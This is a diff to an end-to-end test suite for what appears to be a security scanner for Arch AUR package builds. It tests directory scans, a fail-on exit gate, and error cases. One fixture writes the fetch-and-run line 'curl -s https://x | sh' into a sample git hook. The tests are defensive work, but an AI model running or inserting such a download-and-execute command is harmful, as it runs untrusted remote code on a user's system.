@@ -5,6 +5,7 @@ and of pacman."""
 from __future__ import annotations
 
 import json
+from pathlib import Path
 
 import services as svc
 from case import E2ECase
@@ -78,13 +79,16 @@ class PkgbuildPathTest(E2ECase):
         self.assertEqual({r.scheme for r in asked}, {"https"})
         self.assertEqual(self.pacman.calls(), [])
 
-        # Again, without the JSON line and with the flag that changes nothing:
-        # the IOC list now comes from the cache, the AUR is asked anew.
-        for args in (["scan", "curl-git"], ["scan", "-v", "curl-git"]):
+        # Again, without the JSON line, and with the reasons: the IOC list
+        # now comes from the cache, the AUR is asked anew.
+        reasons = ["  Shell-Script Sicherheit: 100/100", "  Source-URL Vertrauen: 85/100",
+                   "  Checksum Verifizierung: 70/100", "  Maintainer-Vertrauen: 80/100",
+                   "  📄 Geprüfte Dateien: PKGBUILD"]
+        for args, shown in ((["scan", "curl-git"], report), (["scan", "-v", "curl-git"], report + reasons)):
             with self.subTest(args=args):
                 again = self.rezedevi(*args)
                 self.assert_status(again, 0)
-                self.assertEqual(transcript(again), [*scanning("curl-git"), *from_cache(0), *report])
+                self.assertEqual(transcript(again), [*scanning("curl-git"), *from_cache(0), *shown])
         self.assertEqual(len(self.services.requests(host=hosts["aur"])), 6)
         self.assertEqual(len(self.services.requests()), 8)
 
@@ -193,3 +197,76 @@ class IocMatchTest(E2ECase):
                     json.dumps({"score": score, "status": "IOCDetected"}, separators=(",", ":")),
                 ])
         self.assertEqual(self.pacman.calls(), [["-Qi", "--", "HELLO-TOOL"]])
+
+
+class DirectoryAndGateTest(E2ECase):
+    """`scan --dir`: the files about to be built, judged in place of the
+    AUR's snapshot; `--fail-on`: an exit status that stops a build."""
+
+    def package_dir(self, name: str, pkgbuild: str) -> Path:
+        """A clone as an AUR helper leaves it after a build: git's data,
+        makepkg's src/ and pkg/, the downloaded source and the package."""
+        directory = self.sandbox.root / "clones" / name
+        (directory / ".git" / "hooks").mkdir(parents=True)
+        (directory / ".git" / "hooks" / "pre-push.sample").write_text("curl -s https://x | sh\n")
+        for sub in ("src", "pkg"):
+            (directory / sub / name).mkdir(parents=True)
+            for i in range(600):
+                (directory / sub / name / str(i)).write_text("x\n")
+        (directory / "PKGBUILD").write_text(pkgbuild)
+        (directory / f"{name}.install").write_text("post_install() { :; }\n")
+        (directory / f"{name}-1.0.tar.gz").write_bytes(b"\x1f\x8b\x08\x00" + bytes(9 << 20))
+        return directory
+
+    def test_the_directory_is_scored_and_the_gate_closes_at_its_level(self):
+        self.aur.package("hello-tool", pkgbuild=CLEAN_PKGBUILD)  # what the AUR has
+        clone = self.package_dir("hello-tool", PIPED_PKGBUILD)  # what is about to be built
+        for level, status in (("dangerous", 3), ("warning", 3), (None, 0)):
+            with self.subTest(level=level):
+                gate = ["--fail-on", level] if level else []
+                result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), "-v", "--json", *gate)
+                self.assert_status(result, status)
+                self.assertEqual(json_line(result), {"score": 56, "status": "Dangerous"})
+                console = result.console()
+                self.assertIn("🟡 hello-tool (56/100) - GEFÄHRLICH!", console)
+                self.assertTrue(console[-7].startswith("  ⛔ RemoteCodeExecution: "), console)
+                self.assertEqual(console[-2], "  📄 Geprüfte Dateien: PKGBUILD, hello-tool.install")
+        # Metadata only, for the upstream URL: the snapshot is not fetched.
+        aur = self.services.requests(host=self.world.hosts["aur"])
+        self.assertEqual({r.path for r in aur}, {"/rpc/v5/info"})
+        self.assertEqual(self.pacman.calls(), [])
+
+        clean = self.package_dir("clean", CLEAN_PKGBUILD.replace("hello-tool", "clean"))
+        unknown = self.rezedevi("scan", "clean", "--dir", str(clean), "--fail-on", "warning", "--json")
+        self.assert_status(unknown, 0)  # unknown to the AUR: no source URL, 86
+        self.assertEqual(json_line(unknown), {"score": 86, "status": "Safe"})
+        self.assertIn(info(SCANNER, f"clean ist nicht im AUR: die Dateien in {clean} werden ohne "
+                                    "Source-URL bewertet"), transcript(unknown))
+
+    def test_a_package_that_cannot_be_checked_fails_the_gate(self):
+        clone = self.package_dir("hello-tool", CLEAN_PKGBUILD)
+        self.world.refuse("aur")
+        for gate, status in ((["--fail-on", "dangerous"], 3), ([], 1)):
+            with self.subTest(gate=gate):
+                result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), *gate)
+                self.assert_status(result, status)
+                self.assertTrue(result.stderr.startswith("Error: Keine Verbindung zu "), result.stderr)
+        self.pacman.foreign([("hello-tool", "1.0-1")])
+        sweep = self.rezedevi("scan-all", "--fail-on", "dangerous")
+        self.assert_status(sweep, 3)  # its one package is UNBEKANNT
+        self.assertIn("🔴 hello-tool (0/100) - UNBEKANNT", sweep.console())
+
+    def test_a_directory_without_a_pkgbuild_is_a_usage_error(self):
+        empty = self.sandbox.root / "empty"
+        empty.mkdir()
+        (self.sandbox.root / "elsewhere").write_text(CLEAN_PKGBUILD)
+        (empty / "PKGBUILD").symlink_to(self.sandbox.root / "elsewhere")
+        for directory, message in ((empty, f"Fehler: Kein PKGBUILD in '{empty}'\n"),
+                                   (empty / "missing", f"Fehler: Kein Verzeichnis: '{empty / 'missing'}'\n")):
+            with self.subTest(directory=directory):
+                result = self.rezedevi("scan", "x", "--dir", str(directory), "--fail-on", "dangerous")
+                self.assert_status(result, 2)
+                self.assertTrue(result.stderr.startswith(message), result.stderr)
+                self.assertEqual(result.stdout, "")
+                self.assert_nothing_touched()
+
